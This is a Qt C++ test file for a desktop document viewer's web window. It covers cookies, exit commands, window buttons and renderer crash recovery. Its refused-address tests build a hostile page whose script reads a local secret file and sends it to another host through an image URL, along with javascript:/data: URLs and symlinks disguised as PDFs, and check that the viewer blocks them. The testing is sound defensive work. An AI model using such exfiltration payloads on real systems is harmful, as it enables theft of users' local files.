// The document viewer's window with the real web engine, the stand-in
// service's web pages and the stand-in host over the real local socket:
// host records with a page address and the login cookies, the exit
// commands, refused addresses, the window buttons and states, and a
// renderer that dies, the document look of the buttons and the plain-text
// tip strip. (The end on a freed host lock is a process test.)
#include "datacenter.h"
#include "docwindow.h"
#include "labelbutton.h"
#include "tipwindow.h"
#include "lineprocess.h"
#include "log.h"
#include "standinservice.h"
#include "webtestkit.h"
#include "webuseragent.h"

#include <QFile>
#include <QJsonDocument>
#include <QPdfWriter>
#include <QPainter>
#include <QEnterEvent>
#include <QLabel>
#include <QSet>
#include <QTemporaryDir>
#include <QWebEngineCookieStore>
#include <QWebEngineProfile>
#include <csignal>

namespace {

QSet<QString> CookiePairs(const QString& header) {
    QSet<QString> out;
    for (const QString& pair : header.split(QStringLiteral("; "), Qt::SkipEmptyParts))
        out.insert(pair.trimmed());
    return out;
}

}   // namespace

class TestDocWindow : public QObject {
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void cleanup();
    void cleanupTestCase();

    void pageWithLoginCookies();
    void cookieFieldSeparator();
    void exitCommands_data();
    void exitCommands();
    void commandsAfterExitNotHandled();
    void refusedAddresses_data();
    void refusedAddresses();
    void localPdfShown();
    void localPageGetsNothing();
    void recordWithoutAddressChangesNoPage();
    void otherHostGetsNoLoginCookies();

    void sixButtons();
    void buttonsDrawDocumentIcons();
    void tipIsPlainTextStrip();
    void refreshReloads();
    void maximiseAndRestore();
    void titleStrip_data();
    void titleStrip();
    void escapeLeavesFullScreen();
    void rendererKilledReloadsBounded();

private:
    QWebEngineView* View() const { return m_window->findChild<QWebEngineView*>(QStringLiteral("webView")); }
    CLabelButton* Button(const char* name) const {
        return m_window->findChild<CLabelButton*>(QLatin1String(name));
    }
    bool Send(const QJsonObject& record);
    bool SendTwice(const QJsonObject& first, const QJsonObject& second);
    // Sends a record with page address `url` and waits for the page.
    bool ShowPage(const QString& url, const QString& cookie = QStringLiteral("UID=1"));
    bool WaitLoaded(const QUrl& url, QSignalSpy& finished, int count = 1);
    QString Page(const QString& path) const { return m_service.Base() + path; }

    StandinService m_service;
    std::unique_ptr<LineProcess> m_host;
    MainWindow* m_window = nullptr;
    QTemporaryDir m_dir;
};

void TestDocWindow::initTestCase() {
    if (!WebTestKit::HaveDisplay())
        QSKIP("no X server: DISPLAY is not set (test.sh starts Xvfb)");
    LogManager::GetInstance()->SetLevel(4);
    // The viewer's icons, as its start-up loads them.
    Q_INIT_RESOURCE(kestu_images_doc);
    DataCenter::getInstance()->LoadPixmap(QStringLiteral(":/img/x1/"), QStringLiteral(":/img/x2/"),
                                          QStringLiteral(":/img/x3/"));
    QVERIFY2(m_service.Start(), qPrintable(m_service.Error()));
    QVERIFY(m_service.UseForClient({QStringLiteral("web_domain=127.0.0.1")}));
    // The host holds its lock, so that the window's alive check keeps it.
    m_host = StartLockedStandin();
    QVERIFY(m_host);
}

void TestDocWindow::init() {
    // One window serves the tests in turn; a test that closed it gets a new
    // one (an exit command also ends the handling of records for good).
    if (!m_window || !m_window->isVisible()) {
        delete m_window;
        m_window = new MainWindow;
        m_window->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_window));
        m_host->Write(QStringLiteral("connect pagelens"));
        QVERIFY(!m_host->WaitResult(QStringLiteral("CONNECTED")).isEmpty());
    }
    m_window->setWindowState(Qt::WindowNoState);
    m_window->resize(1000, 700);
    QTRY_COMPARE(m_window->windowState(), Qt::WindowNoState);
    // Cookies of earlier tests live on in the profile.
    View()->page()->profile()->cookieStore()->deleteAllCookies();
    QVERIFY(m_service.ClearRequests());
}

void TestDocWindow::cleanup() {
    if (QTest::currentTestFailed()) {   // start the next test afresh
        delete m_window;
        m_window = nullptr;
    }
}

void TestDocWindow::cleanupTestCase() {
    delete m_window;
    m_window = nullptr;
    // The viewer answers no record.
    if (m_host)
        QCOMPARE(m_host->LinesOf(QStringLiteral("MAININFOR")), QStringList());
}

bool TestDocWindow::Send(const QJsonObject& record) {
    QJsonObject r = record;
    r.insert(QStringLiteral("kind"), QStringLiteral("doc"));
    m_host->Write(QStringLiteral("send ") + QString::fromUtf8(QJsonDocument(r).toJson(QJsonDocument::Compact)));
    return !m_host->WaitResult(QStringLiteral("SENT")).isEmpty();
}

bool TestDocWindow::SendTwice(const QJsonObject& first, const QJsonObject& second) {
    QJsonObject a = first, b = second;
    a.insert(QStringLiteral("kind"), QStringLiteral("doc"));
    b.insert(QStringLiteral("kind"), QStringLiteral("doc"));
    m_host->Write(QStringLiteral("send-twice %1 %2")
                      .arg(QString::fromUtf8(QJsonDocument(a).toJson(QJsonDocument::Compact)),
                           QString::fromUtf8(QJsonDocument(b).toJson(QJsonDocument::Compact))));
    return !m_host->WaitResult(QStringLiteral("SENT")).isEmpty();
}

bool TestDocWindow::WaitLoaded(const QUrl& url, QSignalSpy& finished, int count) {
    return QTest::qWaitFor(
        [&] {
            return finished.size() >= count && View()->url() == url && finished.last().value(0).toBool();
        },
        60000);
}

bool TestDocWindow::ShowPage(const QString& url, const QString& cookie) {
    QSignalSpy finished(View(), SIGNAL(loadFinished(bool)));
    return Send({{"cookie", cookie}, {"url", url}}) && WaitLoaded(QUrl(url), finished);
}

void TestDocWindow::pageWithLoginCookies() {
    const QString url = Page(QStringLiteral("/echo/login"));
    QVERIFY(ShowPage(url, QStringLiteral("UID=1001_A1;; CID=abc;  SEID=x=y==; =nameless; novalue")));

    // The page got the cookies under their exact names, a value with "="
    // whole, and the viewer's own User-Agent.
    const QSet<QString> expected{QStringLiteral("UID=1001_A1"), QStringLiteral("CID=abc"),
                                 QStringLiteral("SEID=x=y==")};
    QCOMPARE(CookiePairs(WebTestKit::ElementText(View(), QStringLiteral("cookie"))), expected);
    QCOMPARE(WebTestKit::ElementText(View(), QStringLiteral("ua")), GetUserAgent());

    const QJsonArray seen = m_service.Requests(QStringLiteral("/echo/login"));
    QVERIFY(!seen.isEmpty());
    const QJsonObject headers = seen.first().toObject().value(QStringLiteral("headers")).toObject();
    QCOMPARE(CookiePairs(headers.value(QStringLiteral("cookie")).toString()), expected);
    QCOMPARE(headers.value(QStringLiteral("user-agent")).toString(), GetUserAgent());
    // It was rendered, not only fetched.
    QTRY_VERIFY_WITH_TIMEOUT(!m_service.Requests(QStringLiteral("/echo/rendered.png")).isEmpty(), 60000);
    QVERIFY(m_window->isVisible());
}

void TestDocWindow::cookieFieldSeparator() {
    const QString url = Page(QStringLiteral("/echo/report"));
    QVERIFY(ShowPage(url, QStringLiteral("UID=7%$#@!%$#@!{\"list\":[1]}%$#@!%$#@!DROPPED=1")));
    QCOMPARE(CookiePairs(WebTestKit::ElementText(View(), QStringLiteral("cookie"))),
             QSet<QString>{QStringLiteral("UID=7")});
    QCOMPARE(m_window->ListData(), QStringLiteral("{\"list\":[1]}"));
    QCOMPARE(m_window->RecordUrl(), url);

    // A record without the separator clears the list data.
    QVERIFY(Send({{"cookie", "UID=7"}}));
    QTRY_COMPARE(m_window->ListData(), QString());
    QCOMPARE(m_window->RecordUrl(), QString());
}

void TestDocWindow::exitCommands_data() {
    QTest::addColumn<QString>("id");
    QTest::addColumn<QString>("pick");
    QTest::addColumn<bool>("closes");
    QTest::newRow("EXIT") << "EXIT" << "" << true;
    QTest::newRow("EXIT with a pick") << "EXIT" << "pk9" << true;
    QTest::newRow("EXIT1") << "EXIT1" << "" << false;
    QTest::newRow("exit") << "exit" << "" << false;
    QTest::newRow("EXITAPPEAL, pick shown") << "EXITAPPEAL" << "pk7" << true;
    QTest::newRow("EXITAPPEAL, other pick") << "EXITAPPEAL" << "pk8" << false;
    QTest::newRow("EXITAPPEAL, no pick") << "EXITAPPEAL" << "" << true;
    QTest::newRow("EXITAPPEALX") << "EXITAPPEALX" << "" << false;
}

void TestDocWindow::exitCommands() {
    QFETCH(QString, id);
    QFETCH(QString, pick);
    QFETCH(bool, closes);
    // A page whose address holds "pk7" is shown.
    if (!View()->url().toString().contains(QLatin1String("pk7")))
        QVERIFY(ShowPage(Page(QStringLiteral("/echo/pk7/view"))));
    QVERIFY(Send({{"id", id}, {"pick", pick}}));
    if (closes) {
        QTRY_VERIFY_WITH_TIMEOUT(!m_window->isVisible(), 30000);
        return;
    }
    // Not a command: the next record is handled as usual.
    const bool first = View()->url().path().endsWith(QLatin1String("/a"));
    QVERIFY(ShowPage(Page(first ? QStringLiteral("/echo/pk7/b") : QStringLiteral("/echo/pk7/a"))));
    QVERIFY(m_window->isVisible());
}

void TestDocWindow::commandsAfterExitNotHandled() {
    QVERIFY(ShowPage(Page(QStringLiteral("/echo/first"))));
    QSignalSpy started(View(), SIGNAL(loadStarted()));
    QVERIFY(SendTwice({{"id", "EXIT"}}, {{"url", Page(QStringLiteral("/echo/late"))}}));
    QTRY_VERIFY_WITH_TIMEOUT(!m_window->isVisible(), 30000);
    QTest::qWait(1000);
    QCOMPARE(started.size(), 0);
    QVERIFY(m_service.Requests(QStringLiteral("/echo/late")).isEmpty());
}

void TestDocWindow::refusedAddresses_data() {
    QVERIFY(m_dir.isValid());
    QFile text(m_dir.filePath(QStringLiteral("secret.txt")));
    QVERIFY(text.open(QIODevice::WriteOnly));
    text.write("secret");
    text.close();
    // A page that would read a local file and send it to another host.
    const QString page = m_dir.filePath(QStringLiteral("leak.html"));
    const QByteArray leak = QStringLiteral("<html><head><title>leak</title></head><body><script>"
                                           "var x = new XMLHttpRequest(); x.open('GET', %1, false); x.send();"
                                           "new Image().src = %2 + encodeURIComponent(x.responseText);"
                                           "</script></body></html>")
                                .arg(QStringLiteral("'%1'").arg(QUrl::fromLocalFile(text.fileName()).toString()),
                                     QStringLiteral("'%1/echo/leak?'").arg(m_service.Base2()))
                                .toUtf8();
    for (const QString& path : {page, m_dir.filePath(QStringLiteral("page.pdf"))}) {
        QFile f(path);
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write(leak);
    }
    QVERIFY(QFile::link(text.fileName(), m_dir.filePath(QStringLiteral("evil.pdf"))));
    QVERIFY(QFile::link(page, m_dir.filePath(QStringLiteral("leak.pdf"))));
    QTest::addColumn<QString>("url");
    QTest::newRow("pdf name, link to a text file") << m_dir.filePath(QStringLiteral("evil.pdf"));
    QTest::newRow("pdf name, link to a page") << m_dir.filePath(QStringLiteral("leak.pdf"));
    QTest::newRow("file url, pdf name, link to a page")
        << QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("leak.pdf"))).toString();
    QTest::newRow("page named pdf") << m_dir.filePath(QStringLiteral("page.pdf"));
    QTest::newRow("data") << "data:text/html,<title>x</title><script>document.title='ran'</script>";
    QTest::newRow("javascript") << "javascript:document.title='ran'";
    QTest::newRow("file url, not a pdf") << QUrl::fromLocalFile(text.fileName()).toString();
    QTest::newRow("path, not a pdf") << text.fileName();
    QTest::newRow("missing pdf") << m_dir.filePath(QStringLiteral("none.pdf"));
    QTest::newRow("other scheme") << "ftp://127.0.0.1/a.pdf";
}

void TestDocWindow::refusedAddresses() {
    QFETCH(QString, url);
    if (View()->url().isEmpty())
        QVERIFY(ShowPage(Page(QStringLiteral("/echo/before"))));
    QSignalSpy changed(View(), SIGNAL(urlChanged(QUrl)));
    QVERIFY(Send({{"url", url}}));
    // Time for a page that should not load to show that it did.
    QTest::qWait(1500);
    // The next record's page is the first one shown after it.
    const bool first = View()->url().path().endsWith(QLatin1String("/a"));
    const QString after = Page(first ? QStringLiteral("/echo/after/b") : QStringLiteral("/echo/after/a"));
    QVERIFY(ShowPage(after));
    QCOMPARE(changed.size(), 1);
    QCOMPARE(changed.first().value(0).toUrl(), QUrl(after));
    QCOMPARE(View()->title(), QStringLiteral("echo"));
    QCOMPARE(m_service.Requests(QStringLiteral("/echo/leak")).size(), 0);
}

void TestDocWindow::localPageGetsNothing() {
    // However a local page came into the view, it finds no channel and no
    // page objects, and reads neither other local files nor remote
    // addresses.
    QVERIFY(m_dir.isValid());
    const QString secret = m_dir.filePath(QStringLiteral("local-secret.txt"));
    const QString page = m_dir.filePath(QStringLiteral("local.html"));
    const QList<QPair<QString, QByteArray>> files{
        {secret, "secret"}, {page, "<html><head><title>local</title></head><body>local</body></html>"}};
    for (const auto& file : files) {
        QFile f(file.first);
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write(file.second);
    }
    QSignalSpy finished(View(), SIGNAL(loadFinished(bool)));
    View()->load(QUrl::fromLocalFile(page));
    QVERIFY(WaitLoaded(QUrl::fromLocalFile(page), finished));
    const QString channel = QStringLiteral(
        "(typeof qt === 'object' && qt && qt.webChannelTransport ? 'channel' : 'none') + ' ' + typeof browserInterface");
    QCOMPARE(WebTestKit::RunJs(View(), channel), QStringLiteral("none undefined"));
    const QString read = QStringLiteral(
        "(function () { try { var x = new XMLHttpRequest(); x.open('GET', '%1', false); x.send();"
        " return 'read ' + x.responseText; } catch (e) { return 'refused'; } })()");
    QCOMPARE(WebTestKit::RunJs(View(), read.arg(QUrl::fromLocalFile(secret).toString())), QStringLiteral("refused"));
    QCOMPARE(WebTestKit::RunJs(View(), read.arg(Page(QStringLiteral("/echo/remote")))), QStringLiteral("refused"));
    // A service page after it has its channel again.
    QVERIFY(ShowPage(Page(QStringLiteral("/echo/after-local"))));
    QTRY_COMPARE(WebTestKit::RunJs(View(), channel), QStringLiteral("channel object"));
}

void TestDocWindow::localPdfShown() {
    QVERIFY(m_dir.isValid());
    const QString path = m_dir.filePath(QStringLiteral("文档 1.pdf"));
    {
        QPdfWriter writer(path);
        QPainter p(&writer);
        p.drawText(QPointF(100, 100), QStringLiteral("kestu"));
    }
    QSignalSpy finished(View(), SIGNAL(loadFinished(bool)));
    QVERIFY(Send({{"url", path}}));
    QVERIFY(WaitLoaded(QUrl::fromLocalFile(path), finished));
}

void TestDocWindow::recordWithoutAddressChangesNoPage() {
    if (View()->url().isEmpty())
        QVERIFY(ShowPage(Page(QStringLiteral("/echo/stay"))));
    const QUrl url = View()->url();
    QSignalSpy started(View(), SIGNAL(loadStarted()));
    QVERIFY(Send({{"cookie", "UID=2"}, {"version", "9.9.9"}}));
    QTest::qWait(500);
    QCOMPARE(started.size(), 0);
    QCOMPARE(View()->url(), url);
}

void TestDocWindow::otherHostGetsNoLoginCookies() {
    // 127.0.0.2 is another site to the engine: the login stays home.
    const QString url = m_service.Base2() + QStringLiteral("/echo/other");
    QVERIFY(ShowPage(url, QStringLiteral("UID=5; CID=6")));
    QCOMPARE(WebTestKit::ElementText(View(), QStringLiteral("cookie")), QString());
    const QJsonArray seen = m_service.Requests(QStringLiteral("/echo/other"));
    QVERIFY(!seen.isEmpty());
    const QJsonObject entry = seen.first().toObject();
    QVERIFY(entry.value(QStringLiteral("local")).toString().startsWith(QLatin1String("127.0.0.2:")));
    QVERIFY(!entry.value(QStringLiteral("headers")).toObject().contains(QStringLiteral("cookie")));
    // The service's own host still gets them.
    QVERIFY(ShowPage(Page(QStringLiteral("/echo/home")), QStringLiteral("UID=5; CID=6")));
    QCOMPARE(CookiePairs(WebTestKit::ElementText(View(), QStringLiteral("cookie"))),
             (QSet<QString>{QStringLiteral("UID=5"), QStringLiteral("CID=6")}));
}

void TestDocWindow::sixButtons() {
    m_window->resize(900, 600);
    QTRY_COMPARE(m_window->size(), QSize(900, 600));
    QCOMPARE(m_window->findChildren<CLabelButton*>().size(), 6);
    const struct {
        const char* name;
        QRect rect;
        bool shown;
    } buttons[] = {{"btnRefresh", {900 - 147, 9, 14, 14}, true}, {"btnClose", {900 - 40, 5, 22, 22}, true},
                   {"btnMax", {900 - 70, 5, 22, 22}, true},      {"btnMin", {900 - 100, 5, 22, 22}, true},
                   {"btnLeft", {900 - 215, 9, 14, 14}, false},   {"btnRight", {900 - 181, 9, 14, 14}, false}};
    for (const auto& b : buttons) {
        CLabelButton* button = Button(b.name);
        QVERIFY2(button, b.name);
        QCOMPARE(button->geometry(), b.rect);
        QCOMPARE(button->isVisible(), b.shown);
    }
    QCOMPARE(View()->geometry(), QRect(5, 32, 890, 563));
    QCOMPARE(m_window->minimumSize(), QSize(500, 400));
    QCOMPARE(m_window->windowTitle(), QStringLiteral("kestu电脑版"));
    QVERIFY(m_window->windowFlags() & Qt::FramelessWindowHint);
    QCOMPARE(View()->contextMenuPolicy(), Qt::NoContextMenu);

    // Close closes.
    QTest::mouseClick(Button("btnClose"), Qt::LeftButton);
    QTRY_VERIFY(!m_window->isVisible());
}

namespace {

// Whether `button` shows the data center's icon `name` over its whole
// face: every pixel the icon covers (half opaque or more; some icons have
// no fully opaque pixel), scaled as the button draws it and laid over the
// background the button shows where the icon is clear, is on screen so.
bool ShowsIcon(CLabelButton* button, const QString& name) {
    QPixmap* icon = nullptr;
    DataCenter::getInstance()->GetPixmap(name, icon, false);
    if (!icon || icon->isNull())
        return false;
    QImage expected(button->size(), QImage::Format_ARGB32_Premultiplied);
    expected.fill(Qt::transparent);
    {
        QPainter p(&expected);
        p.setRenderHints(QPainter::Antialiasing | QPainter::SmoothPixmapTransform);
        p.drawPixmap(expected.rect(), *icon);
    }
    const QImage shown = button->grab().toImage().convertToFormat(QImage::Format_ARGB32_Premultiplied);
    QRgb background = 0;
    bool clear = false;
    for (int y = 0; y < expected.height() && !clear; ++y) {
        for (int x = 0; x < expected.width() && !clear; ++x) {
            if (qAlpha(expected.pixel(x, y)) == 0) {
                background = shown.pixel(x, y);
                clear = true;
            }
        }
    }
    const auto over = [](int icon, int under, int alpha) { return icon + under * (255 - alpha) / 255; };
    int covered = 0;
    for (int y = 0; y < expected.height(); ++y) {
        for (int x = 0; x < expected.width(); ++x) {
            const QRgb want = expected.pixel(x, y);
            const int a = qAlpha(want);
            if (a < 128 || (a < 255 && !clear))
                continue;
            ++covered;
            const QRgb got = shown.pixel(x, y);
            if (qAbs(over(qRed(want), qRed(background), a) - qRed(got)) > 12 ||
                qAbs(over(qGreen(want), qGreen(background), a) - qGreen(got)) > 12 ||
                qAbs(over(qBlue(want), qBlue(background), a) - qBlue(got)) > 12)
                return false;
        }
    }
    return covered > 0;
}

}   // namespace

void TestDocWindow::buttonsDrawDocumentIcons() {
    // The pointer of earlier tests may rest over a button of this window:
    // every button starts in its normal state.
    QCursor::setPos(m_window->mapToGlobal(QPoint(m_window->width() / 2, m_window->height() / 2)));
    for (CLabelButton* button : m_window->findChildren<CLabelButton*>()) {
        QCOMPARE(button->GetLook(), CLabelButton::Look::PaintedIcons);
        QEvent leave(QEvent::Leave);
        QApplication::sendEvent(button, &leave);
    }
    CLabelButton* refresh = Button("btnRefresh");
    QVERIFY(ShowsIcon(refresh, QStringLiteral("top_refresh")));
    QVERIFY(!ShowsIcon(refresh, QStringLiteral("top_refresh_blue")));
    QVERIFY(ShowsIcon(Button("btnMin"), QStringLiteral("zuixiaohua_normal")));
    QVERIFY(!ShowsIcon(Button("btnMin"), QStringLiteral("zuixiaohua_hover")));
    QVERIFY(ShowsIcon(Button("btnClose"), QStringLiteral("guanbi_normal")));
    CLabelButton* max = Button("btnMax");
    QVERIFY(ShowsIcon(max, QStringLiteral("zuidahua_normal")));
    // Hover shows the blue reload icon.
    QEnterEvent enter(QPointF(5, 5), QPointF(5, 5), refresh->mapToGlobal(QPoint(5, 5)));
    QApplication::sendEvent(refresh, &enter);
    QVERIFY(ShowsIcon(refresh, QStringLiteral("top_refresh_blue")));
    QEvent leave(QEvent::Leave);
    QApplication::sendEvent(refresh, &leave);
    QVERIFY(ShowsIcon(refresh, QStringLiteral("top_refresh")));
    // Maximised, the button shows the restore icons, and back.
    m_window->MaxAndRestoreWnd();
    QTRY_COMPARE(m_window->windowState(), Qt::WindowMaximized);
    QVERIFY(ShowsIcon(max, QStringLiteral("chuangkouhua_normal")));
    m_window->MaxAndRestoreWnd();
    QTRY_COMPARE(m_window->windowState(), Qt::WindowNoState);
    QVERIFY(ShowsIcon(max, QStringLiteral("zuidahua_normal")));
}

void TestDocWindow::tipIsPlainTextStrip() {
    auto* tip = m_window->findChild<CTipWindow*>();
    QVERIFY(tip);
    QVERIFY(!tip->isVisible());
    QSignalSpy appeal(tip, SIGNAL(appealRequested(QString)));
    QSignalSpy shown(m_window, SIGNAL(tipShown(QString, int)));
    // Service text is shown as it is: markup stays text, no appeal link.
    const QString text = QStringLiteral("<b>失败</b>@@@2003@@@1@@@s@@@a@@@l <a href=\"x\">申诉</a>");
    m_window->NotifyMessage(text, 1);
    QCOMPARE(shown.size(), 1);
    QVERIFY(tip->isVisible());
    QCOMPARE(tip->Label()->text(), text);
    QCOMPARE(tip->Label()->textFormat(), Qt::PlainText);
    QVERIFY(tip->Label()->styleSheet().contains(QLatin1String("#ff9200")));
    QCOMPARE(tip->DisplayTime(), 3000);
    // The strip's place: 330 x 35 in the bottom-right corner, the label filling it.
    const QSize w = m_window->size();
    QCOMPARE(tip->size(), QSize(330, 35));
    QTRY_COMPARE(tip->pos(), QPoint(w.width() - 330, w.height() - 35));
    QCOMPARE(tip->Label()->geometry(), QRect(0, 0, 330, 35));
    QCOMPARE(appeal.size(), 0);
    // Blue for type 0; gone again some seconds later.
    m_window->NotifyMessage(QStringLiteral("已经添加到下载列表"), 0);
    QVERIFY(tip->Label()->styleSheet().contains(QLatin1String("#2777fb")));
    QTRY_VERIFY_WITH_TIMEOUT(!tip->isVisible(), 15000);
}

void TestDocWindow::refreshReloads() {
    const QString url = Page(QStringLiteral("/echo/refresh"));
    QVERIFY(ShowPage(url));
    QCOMPARE(m_service.Requests(QStringLiteral("/echo/refresh")).size(), 1);
    QSignalSpy finished(View(), SIGNAL(loadFinished(bool)));
    QTest::mouseClick(Button("btnRefresh"), Qt::LeftButton);
    QVERIFY(WaitLoaded(QUrl(url), finished));
    QCOMPARE(m_service.Requests(QStringLiteral("/echo/refresh")).size(), 2);
}

void TestDocWindow::maximiseAndRestore() {
    CLabelButton* max = Button("btnMax");
    QTest::mouseClick(max, Qt::LeftButton);
    QTRY_COMPARE(m_window->windowState(), Qt::WindowMaximized);
    QTest::mouseClick(max, Qt::LeftButton);
    QTRY_COMPARE(m_window->windowState(), Qt::WindowNoState);
    // Minimise, and a second minimise changes nothing.
    QTest::mouseClick(Button("btnMin"), Qt::LeftButton);
    QTRY_VERIFY(m_window->windowState() & Qt::WindowMinimized);
    m_window->onMenuCommand(4);
    QVERIFY(m_window->windowState() & Qt::WindowMinimized);
    // A host record with a page brings it back.
    QVERIFY(ShowPage(Page(QStringLiteral("/echo/back"))));
    QTRY_COMPARE(m_window->windowState(), Qt::WindowNoState);
}

void TestDocWindow::titleStrip_data() {
    QTest::addColumn<int>("fromLeft");    // >= 0: from the left edge
    QTest::addColumn<int>("fromRight");   // used when fromLeft < 0
    QTest::addColumn<bool>("inside");
    QTest::newRow("right end of the strip") << -1 << 180 << true;
    QTest::newRow("one past the right end") << -1 << 179 << false;
    QTest::newRow("left end of the strip") << 120 << 0 << true;
    QTest::newRow("one before the left end") << 119 << 0 << false;
}

void TestDocWindow::titleStrip() {
    QFETCH(int, fromLeft);
    QFETCH(int, fromRight);
    QFETCH(bool, inside);
    const QRect g = m_window->frameGeometry();
    // Edges are inclusive: right() is the last column.
    const int x = fromLeft >= 0 ? fromLeft : (g.right() - fromRight) - g.left();
    QTest::mouseDClick(m_window, Qt::LeftButton, Qt::NoModifier, QPoint(x, 10));
    if (inside)
        QTRY_COMPARE(m_window->windowState(), Qt::WindowMaximized);
    else {
        QTest::qWait(200);
        QCOMPARE(m_window->windowState(), Qt::WindowNoState);
    }
}

void TestDocWindow::escapeLeavesFullScreen() {
    m_window->activateWindow();
    QTRY_VERIFY(m_window->isActiveWindow());
    // Esc in the normal and maximised states does nothing.
    QTest::keyClick(View(), Qt::Key_Escape);
    QCOMPARE(m_window->windowState(), Qt::WindowNoState);
    m_window->MaxAndRestoreWnd();
    QTRY_COMPARE(m_window->windowState(), Qt::WindowMaximized);
    QTest::keyClick(View(), Qt::Key_Escape);
    QCOMPARE(m_window->windowState(), Qt::WindowMaximized);
    // Full screen only comes from the desktop; Esc leaves it.
    m_window->showFullScreen();
    QTRY_COMPARE(m_window->windowState(), Qt::WindowFullScreen);
    QVERIFY(m_window->IsFullScreenState());
    m_window->activateWindow();
    QTRY_VERIFY(m_window->isActiveWindow());
    QTest::keyClick(View(), Qt::Key_Escape);
    QTRY_COMPARE(m_window->windowState(), Qt::WindowNoState);
    QVERIFY(m_window->isVisible());
}

void TestDocWindow::rendererKilledReloadsBounded() {
    const QString url = Page(QStringLiteral("/echo/crash"));
    QVERIFY(ShowPage(url));
    auto loads = [this] { return m_service.Requests(QStringLiteral("/echo/crash")).size(); };
    QCOMPARE(loads(), 1);
    // Each renderer killed is followed by one reload, three times.
    for (int i = 1; i <= 3; ++i) {
        const qint64 pid = View()->page()->renderProcessPid();
        QVERIFY(pid > 0);
        QSignalSpy finished(View(), SIGNAL(loadFinished(bool)));
        QCOMPARE(::kill(static_cast<pid_t>(pid), SIGKILL), 0);
        QVERIFY(WaitLoaded(QUrl(url), finished));
        QCOMPARE(loads(), 1 + i);
        QVERIFY(View()->page()->renderProcessPid() != pid);
    }
    // A renderer that keeps dying is not reloaded again: the failure shows.
    const qint64 pid = View()->page()->renderProcessPid();
    QCOMPARE(::kill(static_cast<pid_t>(pid), SIGKILL), 0);
    QTRY_VERIFY_WITH_TIMEOUT(WebTestKit::RunJs(View(), QStringLiteral("document.body ? document.body.innerText : ''"))
                                 .contains(QStringLiteral("页面无法显示")),
                             60000);
    QTest::qWait(1000);
    QCOMPARE(loads(), 4);
    // Refresh asks for the page again.
    QSignalSpy finished(View(), SIGNAL(loadFinished(bool)));
    QTest::mouseClick(Button("btnRefresh"), Qt::LeftButton);
    QVERIFY(WaitLoaded(QUrl(url), finished));
    QCOMPARE(loads(), 5);
}

KESTU_WEB_TEST_MAIN(TestDocWindow)
#include "tst_docwindow.moc"
